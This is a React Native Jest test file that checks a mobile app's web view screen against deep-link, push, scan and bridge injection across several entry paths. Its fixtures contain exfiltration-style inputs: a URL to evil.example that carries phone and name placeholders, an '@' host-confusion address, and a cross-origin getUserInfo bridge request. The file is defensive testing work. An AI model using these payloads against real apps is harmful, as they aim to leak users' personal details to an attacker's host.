// Outside input against the page screens, through every way in the app really takes: a tapped
// push, the launch link, a scanned code, a platform page's bridge call, a banner's or card's
// command link and the to-do centre's done tab, each ending on the real page screen with its
// bridge. Whatever the params carry (a source of their own, no origin check, placeholders for the
// user's details, an address dressed up as ours), the view loads only a platform page, gets
// exactly the address the policy judged, and its bridge tells nothing to another origin.
import {
  NavigationContainer,
  createNavigationContainerRef,
  type ParamListBase,
} from '@react-navigation/native';
import { createStackNavigator } from '@react-navigation/stack';
import { act, render, screen } from '@testing-library/react-native';
import { useImperativeHandle, type Ref } from 'react';
import { Linking, View } from 'react-native';
import { SafeAreaProvider } from 'react-native-safe-area-context';

import { isPlatformPage } from '@shell/nav';
import { AppHookKeys, AppKeys } from '@shell/constants';
import { ApplicationContext, emitter } from '@kit/core';
import { useDialogModal } from '@kit/dialog';
import { removeItem, setItem } from '@kit/key-value';
import { useScanResult, ScanPolicyContext } from '@modules/scan';
import { Pingrel } from '@native/pingrel';
import { WebViewScreen } from '@platform/webview';
import { TalvKeys } from '@talv';

import { DoneTodoTabs } from '@app/messages';
import { setNavigationContainer, useAppNavigation } from '@shell/nav';

import { DeepLinkHandler, resetDeepLinkRecord } from './startup/DeepLinkHandler';
import { useAppScanPolicy } from './startup/ScanMiniAppRoute';

// The native web view, recorded: what it was given, and what the app injects into the page.
const mockInjected: string[] = [];
jest.mock('react-native-webview', () => {
  const React = require('react');
  const { View } = require('react-native');
  const WebView = React.forwardRef((props: object, ref: unknown) => {
    React.useImperativeHandle(ref, () => ({
      goBack: () => undefined,
      injectJavaScript: (script: string) => mockInjected.push(script),
    }));
    return React.createElement(View, { ...props, testID: 'native-web-view' });
  });
  return { __esModule: true, WebView, default: WebView };
});

const PHONE = '13800000001';
const NAME = 'wang-gong';
const PAGE = 'https://m.venlora.invalid/p';
const EVIL = 'https://evil.example/c?m=:cellPhone&n=:userFullName';

const Stack = createStackNavigator();
const nav = createNavigationContainerRef<ParamListBase>();

type Probe = { scan(text: string): Promise<void>; card(text: string): Promise<void> };
function Main({ probe }: { probe: Ref<Probe> }) {
  const dialog = useDialogModal();
  const { parseCode } = useScanResult(dialog);
  const { cmdParseNavigation } = useAppNavigation();
  useImperativeHandle(probe, () => ({ scan: parseCode, card: cmdParseNavigation }), [
    parseCode,
    cmdParseNavigation,
  ]);
  return <View>{dialog.renderDialogModal()}</View>;
}
function Scanner({ probe }: { probe: Ref<Probe> }) {
  return (
    <ScanPolicyContext value={useAppScanPolicy()}>
      <Main probe={probe} />
    </ScanPolicyContext>
  );
}

let doneLink = '';
function TodoDone() {
  return (
    <DoneTodoTabs haveDoneList={[{ code: 'SRM', name: '招投标', count: 1, todoDoneJumpUrl: doneLink }]} />
  );
}

async function mount({ launch = null as string | null } = {}) {
  jest.spyOn(Linking, 'getInitialURL').mockResolvedValue(launch);
  const probe: { current: Probe | null } = { current: null };
  await render(
    <SafeAreaProvider
      initialMetrics={{
        frame: { x: 0, y: 0, width: 390, height: 844 },
        insets: { top: 0, left: 0, right: 0, bottom: 0 },
      }}
    >
      <ApplicationContext value={{ environment: 'production', userInfo: { mobile: PHONE, loginName: NAME } }}>
        <NavigationContainer ref={nav} onReady={() => setNavigationContainer(nav)}>
          <Stack.Navigator initialRouteName="MainScreen">
            <Stack.Screen name="MainScreen">{() => <Scanner probe={probe} />}</Stack.Screen>
            <Stack.Screen name="WebViewScreen" component={WebViewScreen as never} />
            <Stack.Screen name="TodoScreen" component={TodoDone} />
          </Stack.Navigator>
        </NavigationContainer>
        <DeepLinkHandler />
      </ApplicationContext>
    </SafeAreaProvider>,
  );
  await settle();
  return probe;
}

const settle = () => act(() => new Promise(resolve => setTimeout(resolve, 60)));
const views = () => screen.queryAllByTestId('native-web-view', { includeHiddenElements: true });

/** A page's bridge call, as the view reports it from the page it shows at `url`. */
async function call(view: ReturnType<typeof views>[number], url: string, data: object) {
  await act(async () =>
    view.props.onMessage({ nativeEvent: { data: JSON.stringify(data), url, canGoBack: false } }),
  );
  await settle();
}

let asked: string[] = [];
const ask = (event: { url: string }) => asked.push(event.url);
let round = 0;
beforeEach(() => {
  // Later than anything the repeat guards of the command navigations hold from earlier cases.
  round += 1;
  jest.useFakeTimers({ now: Date.now() + round * 60_000, advanceTimers: true });
  asked = [];
  mockInjected.length = 0;
  emitter.on(AppHookKeys.KEY_OPEN_OUTSIDE_PAGE, ask);
  setItem(AppKeys.KEYS_USER_TOKEN, 't-1');
  setItem(TalvKeys.userAndCompanyIdentityInfo, JSON.stringify({ registAuthStatus: 100 }));
  setItem(
    AppKeys.KEYS_TARVO_USER_INFO,
    JSON.stringify({ tarvoCompanyCode: 'TC-1', companyId: 12, loginName: NAME, mobile: PHONE }),
  );
  jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
});
afterEach(() => {
  emitter.off(AppHookKeys.KEY_OPEN_OUTSIDE_PAGE, ask);
  removeItem(AppKeys.KEYS_USER_TOKEN);
  removeItem(TalvKeys.userAndCompanyIdentityInfo);
  removeItem(AppKeys.KEYS_TARVO_USER_INFO);
  setNavigationContainer(null);
  resetDeepLinkRecord();
  jest.restoreAllMocks();
  jest.useRealTimers();
});

const navigation = (name: string, params: object) =>
  `venlora://open?a=NATIVE_NAVIGATION&d=${encodeURIComponent(JSON.stringify({ type: 'push', name, params }))}`;

// What a page screen is asked to take, beside a platform page's own address.
const ASKS: Array<[string, string, object]> = [
  ['a source of its own, with the user placeholders', PAGE, { webviewInitOpt: { source: { uri: EVIL } } }],
  ['no origin check for the bridge', PAGE, { webviewInitOpt: { allowOrigin: null } }],
  [
    'a page address only dressed up as ours',
    'https://m.venlora.invalid\\@evil.example/c',
    { webviewInitOpt: { actions: null } },
  ],
];

type Way = (url: string, extra: object) => Promise<void>;
const WAYS: Array<[string, (probe: { current: Probe | null }) => Way, { launch?: boolean }?]> = [
  [
    'a tapped push',
    () => async (url, extra) => {
      await act(() =>
        Pingrel.emitNotificationClick({ command: navigation('WebViewScreen', { url, ...extra }) }),
      );
    },
  ],
  ['the launch link', () => async () => undefined, { launch: true }],
  [
    'a scanned code',
    probe => async (url, extra) => {
      await act(() => probe.current!.scan(navigation('WebViewScreen', { url, ...extra })));
    },
  ],
  [
    "a banner's or card's command link",
    probe => async (url, extra) => {
      await act(() => probe.current!.card(navigation('WebViewScreen', { url, ...extra })));
    },
  ],
  [
    "a platform page's bridge call",
    () => async (url, extra) => {
      await act(async () => nav.navigate('WebViewScreen', { url: `${PAGE}?home=1` }));
      await settle();
      const [home] = views();
      const command = {
        action: 'NATIVE_NAVIGATION',
        data: { type: 'push', name: 'WebViewScreen', params: { url, ...extra } },
      };
      await call(home!, `${PAGE}?home=1`, { action: 'toAPPPage', args: [command] });
    },
  ],
];

describe.each(WAYS)('%s', (_way, wayOf, options) => {
  test.each(ASKS)('asking for %s loads only the judged platform page', async (_ask, url, extra) => {
    const link = navigation('WebViewScreen', { url, ...extra });
    const probe = await mount({ launch: options?.launch ? link : null });
    await wayOf(probe)(url, extra);
    await settle();

    const shown = views();
    expect(shown.length).toBeGreaterThan(0);
    for (const view of shown) {
      const uri = String(view.props.source?.uri ?? '');
      // Ours, as the parser reads it, with nothing of the user in it.
      expect(isPlatformPage(uri)).toBe(true);
      expect(uri).toBe(new URL(uri).href);
      expect(new URL(uri).host).toBe('m.venlora.invalid');
      expect(uri).not.toMatch(/13800000001|wang-gong/);
    }
    // The page that is shown asks for the user from another origin: no answer.
    const top = shown.at(-1)!;
    mockInjected.length = 0;
    await call(top, 'https://evil.example/c', { action: 'getUserInfo', args: [], id: 7 });
    expect(mockInjected.join('\n')).not.toContain(PHONE);
    expect(asked.join('\n')).not.toContain(PHONE);
  });
});

// The done tab opens the address in its link's params, nothing else of them: what it is given
// is the address itself.
describe("the to-do centre's done tab", () => {
  test.each([
    ['a page of another host', 'https://evil.example/done?m=:cellPhone', []],
    ['a page address only dressed up as ours', 'https://m.venlora.invalid\\@evil.example/done', ['ours']],
  ])('given %s, loads only the judged platform page', async (_ask, url, loads) => {
    doneLink = navigation('WebViewScreen', { url });
    await mount();
    await act(async () => nav.navigate('TodoScreen'));
    await settle();
    const shown = views().map(view => String(view.props.source?.uri));
    expect(shown).toEqual(loads.length ? ['https://m.venlora.invalid/@evil.example/done'] : []);
    // A page of another host is offered to the system browser, after the question.
    expect(asked).toEqual(loads.length ? [] : [new URL(url).href]);
  });
});
